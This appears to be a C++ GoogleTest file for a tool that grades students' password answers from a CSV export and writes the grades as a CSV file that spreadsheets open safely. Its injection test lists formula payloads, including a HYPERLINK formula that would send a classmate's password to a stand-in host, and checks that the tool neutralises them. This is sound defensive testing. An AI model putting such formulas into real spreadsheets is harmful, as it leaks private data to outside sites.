// `grade`: answers graded against a small batch as its programs would
// judge them, and written where a spreadsheet opens them safely.
#include "grading/grades.h"
#include "tool_process.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <cctype>
#include <filesystem>
#include <fstream>
#include <functional>

namespace fs = std::filesystem;

namespace {

// Six students: the fourth never answers, the fifth answers once, wrongly,
// and the sixth ends with a classmate's password.
const fs::path batch_dir = fs::path(LOGIN_GATE_TOOL_TESTS_DIR) / "grade_batch";
// Must match the files 01.json to 06.json. student() puts a single "0" before the number, so that
// naming works up to 9 sets.
constexpr std::size_t batch_size = 6;

// The set with this number, counted from 1 as in the file names. The reference stays good for the
// whole run, because the vector behind it is static and never changed.
const set_file& student(std::size_t number) {
    // Read once, at the first call, and shared by all tests after that.
    static const std::vector<set_file> sets = [] {
        std::vector<set_file> read;
        for (std::size_t n = 1; n <= batch_size; ++n) {
            read.push_back(read_set(batch_dir / ("0" + std::to_string(n) + ".json")));
        }
        return read;
    }();
    // at() checks the range: student(7) throws, and so does student(0), whose index wraps round to
    // a huge number.
    return sets.at(number - 1);
}

std::string id(std::size_t number) {
    return student(number).student_id;
}

// A student's ID and the batch roster's other column, their name, as the
// grades show them.
std::string who(std::size_t number) {
    // In set order, so names[number - 1] belongs to student(number).
    static const char* const names[] = {"Ann", "Bo", "Cy", "Dee", "Eve", "Fay"};
    return id(number) + "," + names[number - 1];
}

// The field as CSV with quotes round it and each quote inside doubled: a"b becomes "a""b".
std::string quoted(const std::string& field) {
    std::string text = "\"";
    for (char c : field) {
        text += c == '"' ? std::string("\"\"") : std::string(1, c);
    }
    return text + "\"";
}

// The result always differs from the password, as a final x becomes z and anything else becomes x.
// The password must not be empty, since back() needs a character.
std::string changed_last(std::string password) {
    password.back() = password.back() == 'x' ? 'z' : 'x';
    return password;
}

std::string case_changed(std::string password) {
    // Only the first letter is changed, so 3#ab becomes 3#Ab; a password without letters would
    // come back as it was. The casts to unsigned char are needed because isalpha and islower are
    // undefined for negative values.
    for (char& c : password) {
        if (std::isalpha(static_cast<unsigned char>(c))) {
            c = static_cast<char>(std::islower(static_cast<unsigned char>(c)) ? std::toupper(c)
                                                                              : std::tolower(c));
            break;
        }
    }
    return password;
}

// For rows that submit the password untouched, since the table wants a function in every row.
std::string as_is(std::string password) {
    return password;
}

// One row of the made-up export. It has the same name as the grader's own type, which the last
// test therefore writes as ::submission.
struct submission {
    // Goes into the export's Name column, and tells a reader what the row is there for.
    const char* shows;
    std::string written_id; // as the export writes it
    std::size_t from;       // the set whose password the answer is made from; 0: made up
    // Turns the password of set `from` into the text submitted, so no password has to be written
    // out in the table.
    std::function<std::string(std::string)> answer;
};

// In file order.
const std::vector<submission>& submissions() {
    // Fourteen rows from five of the six students and two unknown IDs. An answer counts as its
    // first word: blanks before it and text after a blank do no harm, but a comma straight after
    // the password belongs to the word and makes it wrong. Both grading tests spell out results
    // for these rows, so a change here changes their expected text and counts.
    static const std::vector<submission> table = {
        {"right answer", id(1), 1, as_is},
        {"blanks and a line break before it", id(2), 2,
         [](std::string p) { return " \t\r\n " + p; }},
        {"text after it, and blanks and a tab around the ID", " \t" + id(3) + "\t ", 3,
         [](std::string p) { return p + " and more"; }},
        {"its last character changed", id(1), 1, changed_last},
        {"one letter's case changed", id(2), 2, case_changed},
        {"empty", id(3), 3, [](std::string) { return std::string(); }},
        {"a comma and quotes after it", id(1), 1, [](std::string p) { return p + ",\"x\""; }},
        {"one character short", id(2), 2, [](std::string p) { return p.substr(0, p.size() - 1); }},
        {"a classmate's password", id(1), 2, as_is},
        {"the only answer, wrong", id(5), 5, changed_last},
        {"a first answer, wrong", id(6), 6, changed_last},
        {"a classmate's password between blanks and text", id(6), 3,
         [](std::string p) { return " \t" + p + " too"; }},
        {"an ID of no set", "99999999", 0, as_is},
        {"an ID that lost its leading zeros", id(2).substr(2), 2, as_is},
    };
    return table;
}

// A learning-management system's export: byte-order mark, CR LF, a name
// with a comma and quotes, every field quoted.
std::string submissions_csv() {
    std::string text = "\xEF\xBB\xBFName,student_id,answer\r\n";
    for (const submission& row : submissions()) {
        // `from` is 0 for the row whose ID has no set, and student(0) would throw, so a fixed text
        // takes its place.
        const std::string password = row.from > 0 ? student(row.from).password() : "Xq3#k(9Ba=Zr";
        // The label is put in quotes after a comma, so every name needs proper CSV quoting to be
        // read.
        text += quoted(std::string("Doe, \"") + row.shows + "\"") + "," + quoted(row.written_id) +
                "," + quoted(row.answer(password)) + "\r\n";
    }
    return text;
}

class grade_test : public tool_workspace {
  protected:
    // What grading submissions_csv() tells of the ID that lost its leading
    // zeros, on the line its row starts on (an answer before it holds a
    // line break).
    std::string lost_zeros_hint() const {
        return path("answers.csv").string() + ": line 16: " + id(2).substr(2) +
               " is not in the batch, but " + id(2) +
               " is: a spreadsheet may have dropped its leading zeros\n";
    }
};

TEST_F(grade_test, judges_each_answer_as_the_students_program_would) {
    const run_result run = run_tool({"grade", "--id-column", "student_id", batch_dir.string(),
                                     write("answers.csv", submissions_csv()).string()});
    ASSERT_EQ(run.exit_status, 0) << run.errors;
    EXPECT_EQ(run.output,
              "student_id,name,set,result,owner_set,shared_password_of\n" + who(1) +
                  ",01,correct,,\n" + who(2) + ",02,correct,,\n" + who(3) + ",03,correct,,\n" +
                  who(1) + ",01,wrong,,\n" + who(2) + ",02,wrong,,\n" + who(3) + ",03,wrong,,\n" +
                  who(1) + ",01,wrong,,\n" + who(2) + ",02,wrong,,\n" + who(1) +
                  ",01,another student's password,02," + id(2) + "\n" + who(5) + ",05,wrong,,\n" +
                  who(6) + ",06,wrong,,\n" + who(6) + ",06,another student's password,03," + id(3) +
                  "\n" + "99999999,,,not in batch,,\n" + id(2).substr(2) + ",,,not in batch,02," +
                  id(2) + "\n" + who(4) + ",04,no answer,,\n");
    EXPECT_EQ(run.errors, lost_zeros_hint() + "3 correct, 7 wrong, 2 another student's password, "
                                              "2 not in batch, 1 no answer; 2 students handed "
                                              "in another student's password\n");
}

// Per student: correct if any answer was, otherwise as the last one.
TEST_F(grade_test, judges_each_student_by_their_best_or_else_last_answer) {
    const run_result run = run_tool({"grade", "--per-student", "--show-answers", batch_dir.string(),
                                     write("answers.csv", submissions_csv()).string()});
    ASSERT_EQ(run.exit_status, 0) << run.errors;
    // Ann's correct answer came after Bo's password: it stays in the grades.
    EXPECT_EQ(run.output,
              "student_id,name,set,result,owner_set,shared_password_of,answers,points,answer\n" +
                  who(1) + ",01,correct,," + id(2) + ",4,1," + student(1).password() + "\n" +
                  who(2) + ",02,correct,,,3,1,\" '\t'\r\n " + student(2).password() + "\"\n" +
                  who(3) + ",03,correct,,,2,1," + student(3).password() + " and more\n" + who(4) +
                  ",04,no answer,,,0,0,\n" + who(5) + ",05,wrong,,,1,0," +
                  changed_last(student(5).password()) + "\n" + who(6) +
                  ",06,another student's password,03," + id(3) + ",2,0,\" '\t" +
                  student(3).password() + " too\"\n" +
                  "99999999,,,not in batch,,,1,0,Xq3#k(9Ba=Zr\n" + id(2).substr(2) +
                  ",,,not in batch,02," + id(2) + ",1,0," + student(2).password() + "\n");
    EXPECT_EQ(run.errors, lost_zeros_hint() + "3 correct, 1 wrong, 1 another student's password, "
                                              "2 not in batch, 1 no answer; 2 students handed "
                                              "in another student's password\n");
}

// As submitted, but for the ' before a character that would start a formula
// in a piece a spreadsheet may cut the cell into (here the CR after a comma).
TEST_F(grade_test, shows_an_answer_only_when_asked_and_then_as_submitted) {
    const fs::path answers =
        write("answers.csv", "student_id,answer\n" + id(3) + ",\"a,\r\n \"\"b\"\"\"\n");
    const run_result hidden = run_tool({"grade", batch_dir.string(), answers.string()});
    EXPECT_EQ(hidden.output.substr(0, hidden.output.find('\n') + 1),
              "student_id,name,set,result,owner_set,shared_password_of\n");
    const run_result shown =
        run_tool({"grade", "--show-answers", batch_dir.string(), answers.string()});
    EXPECT_EQ(shown.output.substr(0, shown.output.find(id(1))),
              "student_id,name,set,result,owner_set,shared_password_of,answer\n" + who(3) +
                  ",03,wrong,,,\"a,'\r\n \"\"b\"\"\"\n");
}

// For every input, taken or refused, nothing the tool says holds a password
// or a key table of the batch.
TEST_F(grade_test, never_shows_a_password_or_a_key_table) {
    const std::vector<std::string> inputs = {
        submissions_csv(), "student_id,answer\n" + id(4) + ",\"never closed\n",
        "student_id\n" + id(1) + "\n", "", "student_id,answer\n" + id(1) + ",a,b\n"};
    for (const std::string& input : inputs) {
        const run_result run =
            run_tool({"grade", batch_dir.string(), write("answers.csv", input).string()});
        // Each says something, a result or a refusal: silence would show nothing.
        EXPECT_NE(run.output + run.errors, "") << input;
        for (std::size_t number = 1; number <= batch_size; ++number) {
            for (const std::string& secret :
                 {student(number).password(), student(number).key_table}) {
                EXPECT_EQ((run.output + run.errors).find(secret), std::string::npos)
                    << "set " << number << " shown for input:\n"
                    << input;
            }
        }
    }
}

TEST_F(grade_test, refuses_submissions_it_cannot_read_in_one_line) {
    const run_result no_answers = run_tool(
        {"grade", batch_dir.string(), write("answers.csv", "student_id,reply\n1,2\n").string()});
    EXPECT_EQ(no_answers.exit_status, 1);
    EXPECT_EQ(no_answers.errors, "login_gate_batch: " + path("answers.csv").string() +
                                     ": line 1: answer: no column has this header (the "
                                     "headers are student_id, reply); name the column with "
                                     "--answer-column\n");
    const run_result no_batch = run_tool(
        {"grade", path("nowhere").string(), write("a.csv", "student_id,answer\n").string()});
    EXPECT_EQ(no_batch.exit_status, 1);
    EXPECT_EQ(no_batch.errors, "login_gate_batch: " + path("nowhere").string() +
                                   ": folder: does not exist; make a batch "
                                   "with login_gate_batch new, or give the folder of "
                                   "one\n");
}

TEST_F(grade_test, writes_its_output_file_whole_and_private_or_leaves_it_as_it_was) {
    const fs::path answers =
        write("answers.csv", "student_id,answer\n" + id(1) + "," + student(1).password() + "\n");
    const fs::path grades = path("grades.csv");
    const run_result run =
        run_tool({"grade", "-o", grades.string(), batch_dir.string(), answers.string()});
    ASSERT_EQ(run.exit_status, 0) << run.errors;
    EXPECT_EQ(run.output, "");
    EXPECT_EQ(run.errors, "1 correct, 0 wrong, 0 another student's password, 0 not in batch, "
                          "5 no answer; 0 students handed in another student's password; the "
                          "grades are in " +
                              grades.string() + "\n");
    std::string expected =
        "student_id,name,set,result,owner_set,shared_password_of\n" + who(1) + ",01,correct,,\n";
    for (std::size_t number = 2; number <= batch_size; ++number) {
        expected += who(number) + ",0" + std::to_string(number) + ",no answer,,\n";
    }
    EXPECT_EQ(read_file(grades), expected);
    EXPECT_EQ(fs::status(grades).permissions(), fs::perms::owner_read | fs::perms::owner_write);

    std::ofstream(grades, std::ios::trunc) << "last week's grades\n";
    child_process::setup small_files;
    small_files.file_size_limit = 40; // the grades are longer
    const run_result failed =
        run_tool({"grade", "--output=" + grades.string(), batch_dir.string(), answers.string()},
                 small_files);
    EXPECT_EQ(failed.exit_status, 1);
    EXPECT_EQ(failed.output, "");
    EXPECT_EQ(failed.errors,
              "login_gate_batch: " + grades.string() +
                  ": cannot be written: File too large; nothing was written to it\n");
    EXPECT_EQ(read_file(grades), "last week's grades\n");
    EXPECT_EQ(std::distance(fs::directory_iterator(path("")), {}), 2) << "left something beside";
}

// A cell that a spreadsheet would run as a formula is written to be shown,
// whatever separator the spreadsheet splits at: an answer that would send a
// classmate's password (their answer in C3) to another site, a made-up ID,
// every other character that starts one, a formula behind a separator that
// is not the table's, and a NUL, which cuts a cell short.
TEST_F(grade_test, writes_no_cell_that_a_spreadsheet_would_run) {
    const struct {
        const char* name;
        std::string answer; // as a CSV field
        std::string written;
    } cases[] = {
        {"a formula", "\"=HYPERLINK(\"\"http://x/?\"\"&C3,\"\"click\"\")\"",
         "\"'=HYPERLINK(\"\"http://x/?\"\"&C3,\"\"click\"\")\""},
        {"a plus", "+1", "'+1"},
        {"a minus", "-1", "'-1"},
        {"an at", "@SUM(A1)", "'@SUM(A1)"},
        {"a tab first", "\"\tx\"", "\"'\tx\""},
        {"a carriage return first", "\"\rx\"", "\"'\rx\""},
        {"a formula behind a semicolon", "x;=1+1", "\"x;'=1+1\""},
        {"a formula behind a tab", "\"x\t=1+1\"", "\"x\t'=1+1\""},
        {"a formula behind a comma and a space", "\"x, @A1\"", "\"x, '@A1\""},
        {"a NUL", std::string("x\0y", 3), "x\xEF\xBF\xBDy"},
        {"a harmless answer", "x-1", "x-1"},
    };
    for (const auto& each : cases) {
        SCOPED_TRACE(each.name);
        const fs::path answers =
            write("answers.csv", "student_id,answer\n" + id(1) + "," + each.answer + "\n");
        const run_result run =
            run_tool({"grade", "--show-answers", batch_dir.string(), answers.string()});
        EXPECT_EQ(run.exit_status, 0) << run.errors;
        const std::string row = who(1) + ",01,wrong,,," + each.written + "\n";
        EXPECT_NE(run.output.find("\n" + row), std::string::npos) << run.output;
    }
    const fs::path made_up = write("answers.csv", "student_id,answer\n=1+2,x\n");
    const run_result run =
        run_tool({"grade", "--show-answers", batch_dir.string(), made_up.string()});
    EXPECT_NE(run.output.find("\n'=1+2,,,not in batch,,,x\n"), std::string::npos) << run.output;
}

} // namespace

namespace {

// With times, as from the course server: due at 1000, closed after 2000.
TEST(grade_on_time_test, decides_by_the_best_on_time_result_then_the_best_late_one) {
    const batch folder = read_whole_batch(batch_dir);
    grading_rule rule;
    rule.per_student = true;
    rule.timed = true;
    rule.times = {1000, 2000, "0.5"};
    const std::string right = student(1).password();
    const std::string others = student(2).password();
    const struct {
        const char* name;
        std::vector<std::pair<unix_seconds, std::string>> sent; // when, what
        const char* result;
        bool late;
        const char* points;
        std::size_t answers;
    } cases[] = {
        {"correct only late", {{900, "wrong"}, {1500, right}}, result::correct, true, "0.5", 2},
        {"correct on time, wrong late",
         {{900, right}, {1500, "wrong"}},
         result::correct,
         false,
         "1",
         2},
        {"correct at the due time itself", {{1000, right}}, result::correct, false, "1", 1},
        {"correct late twice", {{1200, right}, {1300, right}}, result::correct, true, "0.5", 2},
        {"correct at the closing time itself", {{2000, right}}, result::correct, true, "0.5", 1},
        {"correct after closing", {{900, "wrong"}, {2001, right}}, result::wrong, false, "0", 1},
        {"none correct: the on-time one decides",
         {{900, "wrong"}, {1500, others}},
         result::wrong,
         false,
         "0",
         2},
        {"none correct, all late: the last decides",
         {{1100, "wrong"}, {1500, others}},
         result::shared,
         true,
         "0",
         2},
        {"only after closing", {{2500, right}}, result::no_answer, false, "0", 0},
    };
    for (const auto& each : cases) {
        SCOPED_TRACE(each.name);
        std::vector<::submission> submissions;
        for (const auto& [at, answer] : each.sent) {
            submissions.push_back({id(1), answer, at});
        }
        const graded decided = grade_submissions(folder, submissions, rule).front();
        EXPECT_STREQ(decided.result, each.result);
        EXPECT_EQ(decided.late, each.late);
        EXPECT_EQ(points_of(decided, rule), each.points);
        EXPECT_EQ(decided.answers, each.answers);
    }
}

} // namespace
